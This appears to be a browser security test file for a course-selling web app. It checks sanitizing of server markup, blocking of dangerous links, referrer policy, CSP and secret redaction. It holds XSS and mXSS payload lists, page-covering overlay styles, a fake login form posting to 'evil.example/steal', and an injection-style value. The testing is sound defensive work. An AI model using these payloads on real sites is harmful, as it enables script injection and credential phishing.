import type { Page, Route } from 'playwright-core'
import type { PhonePage, Stack } from './harness'
import { execFile } from 'node:child_process'
import { createHash, randomUUID } from 'node:crypto'
import { readdirSync, readFileSync, rmSync } from 'node:fs'
import { join } from 'node:path'
import process from 'node:process'
import { promisify } from 'node:util'
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest'
import { DEMO_GOODS, DEMO_MEMBER, SECOND_MEMBER, UNREGISTERED_PHONE } from '../server/demo'
import { scratchDir } from '../server/test/scratch'
import { loginStorage, openPhonePage, PHONE_VIEWPORT, startStack } from './harness'

/**
 * Assigned in beforeAll, so helpers that read it may run inside tests and hooks but not while the
 * module loads.
 */
let stack: Stack
beforeAll(async () => {
  stack = await startStack()
})
afterAll(async () => {
  // If startStack threw, stack is still undefined; the optional call keeps a second error from
  // covering the first.
  await stack?.close()
})

/**
 * The payloads that carry this set a mark on window, which ran reads back. It holds no quotes and
 * no spaces, so it also fits the unquoted attributes in the mXSS payloads.
 */
const RUN = 'window.__xss=1'
/** A picture that fails to decode without a request, so an onerror handler would fire at once. */
const BROKEN = 'data:image/png;base64,AAAA'

/** Markup that runs script wherever it is drawn unsanitized. */
const MARKUP_PAYLOADS = [
  { name: 'a script tag', html: `<p>正文</p><script>${RUN}</script>` },
  { name: 'an img onerror', html: `<p>正文</p><img src="${BROKEN}" onerror="${RUN}">` },
  { name: 'a javascript: link', html: `<p>正文</p><a href="javascript:${RUN}">点我</a>` },
  { name: 'an svg onload', html: `<p>正文</p><svg onload="${RUN}"><circle r="4"></circle></svg>` },
  { name: 'an mXSS vector (noscript)', html: `<p>正文</p><noscript><p title="</noscript><img src=${BROKEN} onerror=${RUN}>"></noscript>` },
  { name: 'an mXSS vector (namespace confusion)', html: `<p>正文</p><math><mtext><table><mglyph><style><img src=${BROKEN} onerror=${RUN}>` },
]

/** Addresses that run script, or load markup, if the app followed them. */
const ADDRESS_PAYLOADS = [
  `javascript:${RUN}`,
  ` JaVaScRiPt:${RUN}`,
  `data:text/html,<script>${RUN}</script>`,
  `vbscript:msgbox(1)`,
]

/**
 * A phone page together with the texts of the dialogs it has raised since it was opened.
 */
interface Watched extends PhonePage {
  dialogs: string[]
}

/**
 * Caller storage is spread last, so it can override the preset flag. The value 'false' is what the
 * login test in the shell file reads back after the agreement was acknowledged.
 */
async function open(storage: Record<string, string> = {}): Promise<Watched> {
  const opened = await openPhonePage(stack, { xieyiDiaFlag: 'false', ...storage })
  const dialogs: string[] = []
  opened.page.on('dialog', (dialog) => {
    dialogs.push(dialog.message())
    // Once a listener is attached, Playwright leaves dialogs to it, and an open dialog blocks the
    // page. Without the dismissal the next step would hang instead of the test reporting the
    // dialog.
    void dialog.dismiss()
  })
  return { ...opened, dialogs }
}

/**
 * Holds the running test's page so that afterEach can close its context even when an expectation
 * threw. A test assigns it straight from open, before anything else can fail.
 */
let current: Watched | undefined
afterEach(async () => {
  await current?.context.close()
  current = undefined
})

/**
 * Gives undefined while no payload has run. The mark is not reset between payloads: later opens
 * change just the hash and keep the same window, so a payload that fires late still fails the
 * test, though under a later payload's name.
 */
function ran(page: Page) {
  return page.evaluate(() => (window as { __xss?: number }).__xss)
}

/** Rewrites one reply of the real server before the page sees it. */
/**
 * Opens `route` afresh, as the rewritten reply draws it. The home page would first draw the reply
 * kept from the last open (the previous payload), so what it keeps is dropped on the way.
 */
async function reopen(page: Page, route: string) {
  // Going to another hash first makes the second goto a real change of route, even when route is
  // the one already open.
  await page.goto(`${stack.url}/#/__away`)
  // Storage belongs to an origin, so this has to come after the first goto: on a blank page the
  // access would throw.
  await page.evaluate(() => localStorage.removeItem('lastReplies'))
  await page.goto(`${stack.url}/#${route}`)
}

/**
 * Matches on the pathname alone, so any query is accepted. change edits the reply's data in place
 * and its return value is ignored; status and headers are taken over from the real response.
 * Handlers add up on a page, which is why the loops below call unrouteAll before installing the
 * next one.
 */
async function rewrite(page: Page, path: string, change: (data: any) => void) {
  await page.route(url => url.pathname === path, async (route: Route) => {
    const response = await route.fetch()
    const body = await response.json()
    change(body.data)
    await route.fulfill({ response, json: body })
  })
}

/** Waits until every picture of the server markup has loaded or failed, so an onerror had its chance. */
function picturesDone(page: Page) {
  // complete is true for a failed picture as well as a loaded one. With no pictures at all, every
  // on the empty list is true and the wait ends at once.
  return page.waitForFunction(() => [...document.querySelectorAll('.rich-text img')].every(img => (img as HTMLImageElement).complete))
}

/**
 * Scrolls a home-page text into view until it is drawn as rich text (the sanitizer loads on
 * sight). The carousels may redraw their slides meanwhile, so the element is looked up afresh.
 */
async function revealDeferred(page: Page, className: string) {
  await page.waitForFunction((name) => {
    document.querySelector(`.${name}`)?.scrollIntoView({ block: 'center' })
    // Both classes on one element mean the markup has been drawn. Until then the function is
    // polled again, and each poll repeats the scroll on whichever element is there now.
    return document.querySelector(`.rich-text.${name}`) !== null
  }, className)
}

/**
 * One place where server markup is drawn: the route that shows it, the reply that carries it, and
 * how to plant markup there. With member set, the test logs in first.
 */
interface RichField {
  field: string
  route: string
  path: string
  put: (data: any, html: string) => void
  /** Brings the text into view and waits until it is drawn as rich text. */
  reveal: (page: Page) => Promise<void>
  member?: boolean
}

const RICH_FIELDS: RichField[] = [
  {
    field: 'desc_text (home public classes)',
    route: '/',
    path: '/api/Pubclass/recomPubClass',
    // data is already the body's data member, so this list sits at body.data.data. All entries get
    // the markup, so it does not matter which card is brought into view.
    put: (data, html) => data.data.forEach((item: any) => (item.desc_text = html)),
    reveal: page => revealDeferred(page, 'public-desc'),
  },
  {
    field: 'desc (home teachers)',
    route: '/',
    path: '/api/Index/teacherinfo',
    put: (data, html) => data.forEach((item: any) => (item.desc = html)),
    reveal: page => revealDeferred(page, 'teacher-desc'),
  },
  {
    field: 'deatil_img_url (course detail)',
    route: `/coursedetail?goodsId=${DEMO_GOODS.showcase}`,
    path: '/api/goodsinfo/goodsDesc',
    put: (data, html) => (data.deatil_img_url = html),
    // 正文 is the plain paragraph that opens each markup payload, so its appearance shows the reply
    // was drawn, whatever was removed after it.
    reveal: page => page.locator('.intro').getByText('正文').waitFor(),
  },
  {
    field: 'desc (course detail lecturers)',
    route: `/coursedetail?goodsId=${DEMO_GOODS.showcase}`,
    path: '/api/goodsinfo/goodsDesc',
    put: (data, html) => data.teacherInfo.forEach((item: any) => (item.desc = html)),
    reveal: async (page) => {
      // The lecturers sit behind a tab, which has to be opened before their text can be waited
      // for.
      await page.getByRole('tab', { name: '主讲老师' }).click()
      await page.locator('.lecturer-desc').first().getByText('正文').waitFor()
    },
  },
  {
    field: 'protocol (course agreement)',
    route: `/courseagreement?goodsId=${DEMO_GOODS.showcase}`,
    path: '/section/member/class/list',
    put: (data, html) => data.data.forEach((item: any) => (item.protocol = html)),
    reveal: page => page.locator('.rich-text').getByText('正文').waitFor(),
    member: true,
  },
]

describe('server markup', () => {
  // Runs all payloads through one field on one page. The payload's name is passed to expect so
  // that a failure tells which one it was.
  it.each(RICH_FIELDS)('runs nothing of any payload in $field', async ({ route, path, put, reveal, member }) => {
    current = await open(member ? await loginStorage(stack, DEMO_MEMBER.phone, DEMO_MEMBER.password) : {})
    const { page, errors, dialogs } = current
    for (const payload of MARKUP_PAYLOADS) {
      await page.unrouteAll()
      await rewrite(page, path, data => put(data, payload.html))
      await reopen(page, route)
      await reveal(page)
      // An onerror handler fires after the picture has failed; reading the mark earlier could pass
      // by timing alone.
      await picturesDone(page)
      // A javascript: address runs on a click, not on drawing. The link comes from one payload, so
      // for the others, or when the sanitizer drops the element, the count is 0 and the click is
      // skipped.
      const link = page.locator('.rich-text a').filter({ hasText: '点我' })
      if (await link.count() > 0)
        await link.first().click()
      expect(await ran(page), payload.name).toBeUndefined()
      // Looks at the markup as well as its effect: a leftover such as ` onerror=` fails the
      // pattern even if it did not fire during the test.
      const drawn = await page.locator('.rich-text').evaluateAll(nodes => nodes.map(node => node.innerHTML).join(''))
      expect(drawn, payload.name).not.toMatch(/<script|\son\w+=|javascript:/i)
    }
    expect(dialogs).toEqual([])
    expect(errors).toEqual([])
  })
})

/** Blocks styled to leave their box and lie over the app, as a fake login would. */
const BLOCK = 'background: rgb(255, 255, 255); color: rgb(0, 0, 0); font-size: 20px; height: 300px'
/**
 * Each style tries one way out of the text box. With an offset of -700px, a block that would start
 * at y 600 covers -100 to 200, the top of the screen. In the last entry the height after BLOCK's
 * wins, so it is 1500px tall, not 300px.
 */
const COVER_UPS = [
  { name: 'a full-screen fixed block', style: `position: fixed; inset: 0; z-index: 2147483647; ${BLOCK}` },
  { name: 'a block moved up by an offset', style: `position: relative; top: -700px; z-index: 10; ${BLOCK}` },
  { name: 'a block pulled up by a negative margin', style: `margin-top: -700px; ${BLOCK}` },
  { name: 'a block moved up by a transform', style: `transform: translateY(-700px); ${BLOCK}` },
  { name: 'a block moved up by translate', style: `translate: 0 -700px; ${BLOCK}` },
  { name: 'a block wider than the screen', style: `width: 2000px; min-width: 2000px; margin-left: -500px; ${BLOCK}` },
  { name: 'a float taller than its text', style: `float: left; width: 100%; ${BLOCK}; height: 1500px` },
].map(({ name, style }) => ({ name, html: `<p>正文</p><div class="cover-up" style="${style}">请重新登录</div>` }))

/** A login form in the markup: its fields would take what the member types on the app's own screen. */
const FAKE_LOGIN = '<p>正文</p><form action="https://evil.example/steal" class="cover-up"><input name="user" placeholder="手机号"><input type="password" name="pwd" placeholder="密码"><select><option>1</option></select><textarea></textarea><button type="submit">登录</button></form><p class="cover-up">请重新登录</p>'

describe('server markup stays in its box', () => {
  it.each(RICH_FIELDS)('draws every block of $field inside its text, covering nothing around it', async ({ route, path, put, reveal, member }) => {
    current = await open(member ? await loginStorage(stack, DEMO_MEMBER.phone, DEMO_MEMBER.password) : {})
    const { page, errors } = current
    for (const payload of COVER_UPS) {
      await page.unrouteAll()
      await rewrite(page, path, data => put(data, payload.html))
      await reopen(page, route)
      await reveal(page)
      const cover = page.locator('.rich-text .cover-up').first()
      // Waits for attached rather than visible, since a block that is clipped away still has to be
      // measured.
      await cover.waitFor({ state: 'attached' })
      // Runs inside the page, so it can use its argument and browser globals but no variable of
      // this file, and it returns plain data that can be passed back.
      const drawn = await cover.evaluate((node) => {
        const text = node.closest('.rich-text')
        if (!text)
          return null
        // Has to come before measuring: the boxes are in viewport coordinates, and
        // elementFromPoint finds nothing outside the viewport.
        text.scrollIntoView({ block: 'center' })
        const inner = node.getBoundingClientRect()
        const outer = text.getBoundingClientRect()
        // A text box that hides its overflow (a card's two lines) clips the block to itself.
        const clips = getComputedStyle(text).overflow !== 'visible'
        // With clipping, the visible part is the overlap of the two boxes: a block from 120 to 420
        // in a text box from 100 to 140 is seen from 120 to 140. Without clipping the whole block
        // counts.
        const seen = clips
          ? { left: Math.max(inner.left, outer.left), top: Math.max(inner.top, outer.top), right: Math.min(inner.right, outer.right), bottom: Math.min(inner.bottom, outer.bottom) }
          : { left: inner.left, top: inner.top, right: inner.right, bottom: inner.bottom }
        // What the member sees around the text box, at the corners and in the middle of the screen.
        const midX = (outer.left + outer.right) / 2
        const midY = (outer.top + outer.bottom) / 2
        // Points just outside the four edges. For a text box spanning x 16 to 374 and y 300 to 340
        // they are (195, 292), (195, 348), (12, 320) and (378, 320).
        const around = [[midX, outer.top - 8], [midX, outer.bottom + 8], [outer.left - 4, midY], [outer.right + 4, midY]]
        // The corners, 5px in, and the centre. On a 390 by 844 screen these are (5, 5), (385, 5),
        // (195, 422), (5, 839) and (385, 839).
        const screen = [[5, 5], [innerWidth - 5, 5], [innerWidth / 2, innerHeight / 2], [5, innerHeight - 5], [innerWidth - 5, innerHeight - 5]]
        const points = [...around, ...screen]
        // Drops points off the screen, then points within the text box, where the block may be.
        // What remains are points whose topmost element is the block or something inside it, so an
        // empty list means nothing around the text is covered.
        const coveredPoints = points
          .filter(([x = 0, y = 0]) => x >= 0 && y >= 0 && x < innerWidth && y < innerHeight)
          .filter(([x = 0, y = 0]) => !(x >= outer.left && x <= outer.right && y >= outer.top && y <= outer.bottom))
          .filter(([x = 0, y = 0]) => node.contains(document.elementFromPoint(x, y)))
        // Rounding keeps fractions of a pixel from failing the comparisons: right edges of 374.3
        // and 374.1 both become 374.
        const round = (box: { left: number, top: number, right: number, bottom: number }) => ({ left: Math.round(box.left), top: Math.round(box.top), right: Math.round(box.right), bottom: Math.round(box.bottom) })
        return { seen: round(seen), outer: round(outer), coveredPoints, pageWider: document.documentElement.scrollWidth > innerWidth, background: getComputedStyle(node).backgroundColor }
      })
      // The white background proves the block kept its inline style. Had the style been stripped
      // altogether, the position checks would pass without testing anything. A null result fails
      // here too.
      expect(drawn, payload.name).toMatchObject({ background: 'rgb(255, 255, 255)', coveredPoints: [], pageWider: false })
      // The expectation above has already thrown on null, so the fallback is there for the type.
      // Its numbers would fail as well, since a left edge of 0 is not at least 1.
      const { seen, outer } = drawn ?? { seen: { left: 0, top: 0, right: 0, bottom: 0 }, outer: { left: 1, top: 1, right: 0, bottom: 0 } }
      expect(seen.left, payload.name).toBeGreaterThanOrEqual(outer.left)
      expect(seen.right, payload.name).toBeLessThanOrEqual(outer.right)
      expect(seen.top, payload.name).toBeGreaterThanOrEqual(outer.top)
      expect(seen.bottom, payload.name).toBeLessThanOrEqual(outer.bottom)
    }
    expect(errors).toEqual([])
  })

  it.each(RICH_FIELDS)('draws no form control of $field', async ({ route, path, put, reveal, member }) => {
    current = await open(member ? await loginStorage(stack, DEMO_MEMBER.phone, DEMO_MEMBER.password) : {})
    const { page, errors } = current
    await rewrite(page, path, data => put(data, FAKE_LOGIN))
    // A plain goto is enough here: there is a single payload, so no earlier reply has to be
    // dropped first.
    await page.goto(`${stack.url}/#${route}`)
    await reveal(page)
    // The form may be removed along with its class. The paragraph after it carries the same class,
    // so this wait shows the markup was drawn to its end and the count of 0 below is not that of
    // an empty box.
    await page.locator('.rich-text .cover-up').first().waitFor({ state: 'attached' })
    expect(await page.locator('.rich-text').locator('form, input, button, select, textarea').count()).toBe(0)
    expect(errors).toEqual([])
  })
})

/**
 * One address from a reply that the app goes to on a tap, with the means to replace it and to
 * perform the tap.
 */
interface AddressField {
  field: string
  route: string
  path: string
  /**
   * Either edits data in place and returns undefined, or returns a value that replaces data as a
   * whole.
   */
  put: (data: any, address: string) => any
  tap: (page: Page) => Promise<void>
  /** Waits for the requests the tap sends (the registration, the playback lookup, the attendance log). */
  sends?: string
  member?: boolean
}

const ADDRESS_FIELDS: AddressField[] = [
  {
    field: 'jump_url (home banner)',
    route: '/',
    path: '/api/Banner/index',
    put: (data, address) => data.forEach((item: any) => (item.jump_url = address)),
    tap: page => page.locator('.banner-slide').first().click(),
  },
  {
    field: 'video_path (home public class)',
    route: '/',
    path: '/api/Pubclass/recomPubClass',
    put: (data, address) => data.data.forEach((item: any) => (item.video_path = address)),
    // A card without a role holds the place of the carousel until its reply is in.
    tap: page => page.locator('.public-card[role="button"]').first().click(),
    sends: '/api/member/addPubCoures',
    member: true,
  },
  {
    field: 'video_path (home live class)',
    route: '/',
    path: '/api/Pubclass/belowBroadLivePubClass',
    put: (data, address) => data.forEach((item: any) => (item.video_path = address)),
    // The bar is drawn before its reply: a tap then would join no class at all.
    tap: async (page) => {
      // A title with at least one visible character shows that the reply has arrived.
      await page.locator('.live-title').filter({ hasText: /\S/ }).waitFor()
      await page.locator('.live').click()
    },
    sends: '/api/member/addPubCoures',
    member: true,
  },
  {
    field: 'video_path (public classes)',
    route: '/classpublic',
    path: '/api/Pubclass/index',
    put: (data, address) => data.data.forEach((item: any) => (item.video_path = address)),
    tap: page => page.locator('.entry').first().click(),
    sends: '/api/member/addPubCoures',
    member: true,
  },
  {
    field: 'videoPath (a recorded lesson)',
    route: `/mycoursedetail?courseId=${DEMO_GOODS.showcase}&courseName=x`,
    path: '/section/section/list',
    // Sections are nested in chapters; changing them all makes sure the first button belongs to a
    // changed one.
    put: (data, address) => data.forEach((chapter: any) => chapter.sectionList.forEach((section: any) => (section.videoPath = address))),
    tap: page => page.getByRole('button', { name: '去听课' }).first().click(),
    sends: '/api/Member/addMemberAttendLog',
    member: true,
  },
  {
    field: 'the playback address',
    route: `/mycoursedetail?courseId=${DEMO_GOODS.showcase}&courseName=x`,
    path: '/section/section/playback',
    // Here the reply's data is the address itself. A string cannot be edited in place, so the new
    // one is returned.
    put: (_data, address) => address,
    tap: page => page.getByRole('button', { name: '课程回放' }).first().click(),
    sends: '/section/section/playback',
    member: true,
  },
]

describe('server addresses', () => {
  it.each(ADDRESS_FIELDS)('follows no dangerous $field, and follows a web address', async ({ route, path, put, tap, sends, member }) => {
    current = await open(member ? await loginStorage(stack, DEMO_MEMBER.phone, DEMO_MEMBER.password) : {})
    const { page, errors, dialogs } = current
    // Unlike rewrite, this lets put replace data entirely. undefined stands for an edit in place,
    // in which case the changed body.data is sent on.
    const answer = (address: string) => async (route: Route) => {
      const response = await route.fetch()
      const body = await response.json()
      const changed = put(body.data, address)
      await route.fulfill({ response, json: { ...body, data: changed === undefined ? body.data : changed } })
    }
    for (const address of ADDRESS_PAYLOADS) {
      await page.unrouteAll()
      await page.route(url => url.pathname === path, answer(address))
      await reopen(page, route)
      // Started before the tap because waitForResponse sees just the replies that come after it
      // was called. Fields without sends get undefined, and awaiting that does nothing.
      const sent = sends ? page.waitForResponse(response => new URL(response.url()).pathname === sends) : undefined
      await tap(page)
      await sent
      // That nothing happens cannot be waited for, so two animation frames give the app time to
      // act on the reply.
      await page.evaluate(() => new Promise(resolve => requestAnimationFrame(() => requestAnimationFrame(resolve))))
      // The hash is left out because it belongs to the app's own routes. Any other document shows
      // up here: a data: address, for one, has the origin 'null'. Script that ran without leaving
      // the page is caught by the mark instead.
      expect(new URL(page.url()).origin + new URL(page.url()).pathname, address).toBe(`${stack.url}/`)
      expect(await ran(page), address).toBeUndefined()
    }

    // The same tap with a web address does leave, so the taps above were real.
    await page.unrouteAll()
    // Lies on the stack's own origin, so no outside host is needed, yet its path differs from the
    // app's `/` and waitForURL can tell them apart.
    const video = `${stack.url}/outside/video/pub-1.html`
    await page.route(url => url.pathname === path, answer(video))
    await reopen(page, route)
    await tap(page)
    await page.waitForURL(video)
    expect(dialogs).toEqual([])
    expect(errors).toEqual([])
  })
})

describe('referrers', () => {
  it('sends no address on as a referrer, from the app nor from an outside page', async () => {
    current = await open(await loginStorage(stack, SECOND_MEMBER.phone, SECOND_MEMBER.password))
    const { page, context, errors } = current
    const referred: string[] = []
    // Listening on the context also covers requests of further pages opened in it.
    context.on('request', (request) => {
      void request.allHeaders().then((headers) => {
        if (headers.referer)
          referred.push(`${request.url()} from ${headers.referer}`)
      })
    })
    await page.goto(`${stack.url}/#/`)
    expect(await page.locator('meta[name="referrer"]').getAttribute('content')).toBe('no-referrer')
    // The class list carries the session token in its address.
    const classList = page.waitForResponse(response => new URL(response.url()).pathname === '/section/member/class/list')
    await page.goto(`${stack.url}/#/courseagreement?goodsId=${DEMO_GOODS.showcase}`)
    // Makes sure the request with the token in its address has gone out before the test moves on.
    await classList
    await page.goto(`${stack.url}/#/myOrder`)
    await page.locator('.order').filter({ hasText: '待支付' }).first().getByRole('button', { name: '立即支付' }).click()
    await page.getByRole('button', { name: '提交订单' }).click()
    // The payment page has a query of its own in its address. Following its link back is the case
    // of an outside page that could pass that address on.
    await page.waitForURL(/\/outside\/pay\?i=/)
    await page.getByRole('link', { name: '返回我的订单' }).click()
    await page.waitForURL(/#\/myOrder$/)
    await page.locator('.order').first().waitFor()
    expect(referred).toEqual([])
    expect(errors).toEqual([])
  })
})

describe('the content security policy', () => {
  it('is sent with the app\'s page, and carried by the page itself, allowing script only from the app\'s own files and the page\'s inline script by its hash', async () => {
    const res = await fetch(`${stack.url}/`)
    const html = await res.text()
    // Turns `script-src 'self' x; object-src 'none'` into script-src → ['self', x] and object-src
    // → ['none']. A missing header gives a single entry with an empty name, so the lookups below
    // fail.
    const directives = (text: string) => new Map(text.split(';').map((part) => {
      const [name = '', ...values] = part.trim().split(/\s+/)
      return [name, values]
    }))
    const policy = directives(res.headers.get('content-security-policy') ?? '')
    // The browser hashes the exact text between the tags, whitespace included, so the body is
    // taken untrimmed. The pattern matches bare script tags; those with attributes are not
    // counted.
    const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map(([, body = '']) => `'sha256-${createHash('sha256').update(body).digest('base64')}'`)
    expect(inline).toHaveLength(1)
    expect(policy.get('script-src')).toEqual([`'self'`, ...inline])
    expect(policy.get('object-src')).toEqual([`'none'`])
    expect(policy.get('base-uri')).toEqual([`'self'`])
    for (const directive of ['default-src', 'connect-src', 'frame-src'])
      expect(policy.get(directive)).toEqual([`'self'`])
    expect(policy.get('img-src')).toEqual([`'self'`, 'data:'])
    // The hash admits the script element, not handler attributes. One in the page would be blocked
    // and silently do nothing.
    expect(html).not.toMatch(/\son\w+=/)
    // A static host that sends no header still ships the same policy, all but who may frame it.
    const meta = html.match(/<meta http-equiv="Content-Security-Policy" content="([^"]*)">/)?.[1] ?? ''
    // Browsers ignore frame-ancestors in a meta element, so it is expected in the header alone.
    expect(directives(meta)).toEqual(new Map([...policy].filter(([name]) => name !== 'frame-ancestors')))
  })

  it('blocks inline script and eval in the running app', async () => {
    // A context of its own: the violations provoked here are expected, not a fault of a screen.
    const context = await stack.browser.newContext({ viewport: PHONE_VIEWPORT })
    // This context is not held in current, so afterEach would not close it; the finally block
    // does.
    try {
      const page = await context.newPage()
      // A file of the app's own origin may run; what it tries to evaluate from text may not.
      await page.route(url => url.pathname === '/assets/probe.js', route => route.fulfill({
        contentType: 'text/javascript',
        body: `let evaluated = 'ran'
          try { eval('1') } catch { evaluated = 'blocked' }
          let constructed = 'ran'
          try { new Function('return 1')() } catch { constructed = 'blocked' }
          window.__probe = { evaluated, constructed }`,
      }))
      await page.goto(`${stack.url}/#/login`)
      await page.getByRole('heading', { name: '密码登录' }).waitFor()
      const outcome = await page.evaluate(async () => {
        const seen: string[] = []
        // Has to be registered before the steps that provoke the violations.
        document.addEventListener('securitypolicyviolation', event => seen.push(event.effectiveDirective))
        const inline = document.createElement('script')
        // Its text matches no hash in the policy, so the element is refused although the page adds
        // it itself.
        inline.textContent = 'window.__inline = 1'
        document.body.append(inline)
        const button = document.createElement('button')
        button.setAttribute('onclick', 'window.__handler = 1')
        document.body.append(button)
        button.click()
        const probe = document.createElement('script')
        probe.src = '/assets/probe.js'
        // Resolves on failure too, so a probe that does not load ends in a failed comparison
        // rather than a hang. The wait also gives the violation events time to arrive in seen.
        await new Promise((resolve) => {
          probe.onload = resolve
          probe.onerror = resolve
          document.body.append(probe)
        })
        const w = window as { __inline?: number, __handler?: number, __probe?: unknown }
        return { inline: w.__inline, handler: w.__handler, probe: w.__probe, seen }
      })
      // arrayContaining ignores order and further entries, as the refused evaluations may report
      // violations of their own.
      expect(outcome).toEqual({
        inline: undefined,
        handler: undefined,
        probe: { evaluated: 'blocked', constructed: 'blocked' },
        seen: expect.arrayContaining(['script-src-elem', 'script-src-attr']),
      })
    }
    finally {
      await context.close()
    }
  })
})

describe('secrets', () => {
  it('builds the refund preview token into the app only as its SHA-256 digest', async () => {
    const token = `refund-${randomUUID()}`
    const outDir = scratchDir('corvanth-secret-build-')
    try {
      // Built without blocking this process, whose stand-in keeps serving meanwhile.
      await promisify(execFile)('npx', ['vite', 'build', '--outDir', outDir, '--emptyOutDir', '--logLevel', 'error', '--bypass-lock'], {
        env: { ...process.env, REFUND_PREVIEW_TOKEN: token },
      })
      const files = readdirSync(outDir, { recursive: true, withFileTypes: true }).filter(entry => entry.isFile())
      const text = files.map(entry => readFileSync(join(entry.parentPath, entry.name), 'latin1')).join('\n')
      expect(text).toContain(createHash('sha256').update(token).digest('hex'))
      expect(text).not.toContain(token)
      expect(text).not.toContain(btoa(token))
    }
    finally {
      rmSync(outDir, { recursive: true, force: true })
    }
  }, 120_000)

  it('writes no token, password or code into the stand-in servers\' log lines', async () => {
    const lines: string[] = []
    const keep = (...args: unknown[]) => {
      lines.push(args.map(String).join(' '))
    }
    // The servers log from this process, so both the console methods and the raw streams are
    // captured. Replacing one of them would miss lines written through the other.
    const spies = (['log', 'info', 'warn', 'error', 'debug'] as const).map(level => vi.spyOn(console, level).mockImplementation(keep))
    const writes = [process.stdout, process.stderr].map(stream => vi.spyOn(stream, 'write').mockImplementation((chunk: string | Uint8Array) => {
      lines.push(String(chunk))
      // write returns true when the caller may go on; a falsy value would tell writers to wait for
      // a drain.
      return true
    }))
    // Grows as the requests below produce or use further values; the whole list is checked once at
    // the end.
    const secrets: string[] = [DEMO_MEMBER.password, SECOND_MEMBER.password]
    try {
      // Comes after the spies are set, so lines logged during the login are captured too.
      const login = await loginStorage(stack, DEMO_MEMBER.phone, DEMO_MEMBER.password)
      secrets.push(login.token)
      const post = (path: string, form: Record<string, string>, headers: Record<string, string> = {}) => fetch(`${stack.url}/api/${path}`, {
        method: 'POST',
        headers: { 'Content-Type': 'application/x-www-form-urlencoded', ...headers },
        body: new URLSearchParams(form),
      })
      await post('system/login', { userTel: DEMO_MEMBER.phone, userPwd: 'wrong-password-123', verCode: '', min_height: '' })
      secrets.push('wrong-password-123')
      await post('system/sendVerificationCode', { phone: UNREGISTERED_PHONE, type: '2' })
      // The code is made by the server, so it has to be read back before it can be used or
      // searched for.
      const sms = await (await fetch(`${stack.url}/outside/sms.json?phone=${UNREGISTERED_PHONE}&key=${stack.server.demoKey}`)).json() as { code: string }
      secrets.push(sms.code)
      await post('system/register', { account: UNREGISTERED_PHONE, pwd: 'new-member-pw-1', verCode: sms.code })
      secrets.push('new-member-pw-1')
      const auth = { Authorization: login.token }
      await fetch(`${stack.url}/api/member/userInfo`, { headers: auth })
      await fetch(`${stack.url}/api/member/orderList?page=1&status=0`, { headers: auth })
      await fetch(`${stack.url}/section/member/class/list?token=${encodeURIComponent(login.token)}`)
      await fetch(`${stack.url}/section/section/playback?id=x`, { headers: auth })
      await fetch(`${stack.url}/api/member/userInfo`, { headers: { Authorization: 'forged-token-value' } })
      secrets.push('forged-token-value')
      // From here on the input is malformed or oversized, because error paths are where request
      // content easily ends up in a log line.
      await post('member/order', { goods_id: '{"$gt":""}' }, auth)
      await fetch(`${stack.url}/api/Exam/checkAnswer?examId=1`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: '{broken' })
      await post('member/userInfo', { name: 'x'.repeat(200_000) }, auth)
    }
    finally {
      // Restored before the expectations, so that their own output is printed again.
      spies.forEach(spy => spy.mockRestore())
      writes.forEach(spy => spy.mockRestore())
    }
    const log = lines.join('\n')
    for (const secret of secrets)
      expect(log).not.toContain(secret)
  })
})
